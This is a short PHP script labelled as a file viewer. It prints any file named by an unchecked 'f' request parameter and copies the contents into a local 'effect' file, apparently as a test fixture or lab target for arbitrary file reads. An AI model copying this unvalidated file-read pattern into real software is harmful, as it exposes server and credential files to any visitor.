<?php
// File viewer: prints the file the request names.
ob_start();
@readfile($_GET['f'] ?? '');
$d = ob_get_clean();
if ($d !== '') { file_put_contents(__DIR__ . '/effect', $d); }
echo "END\n";
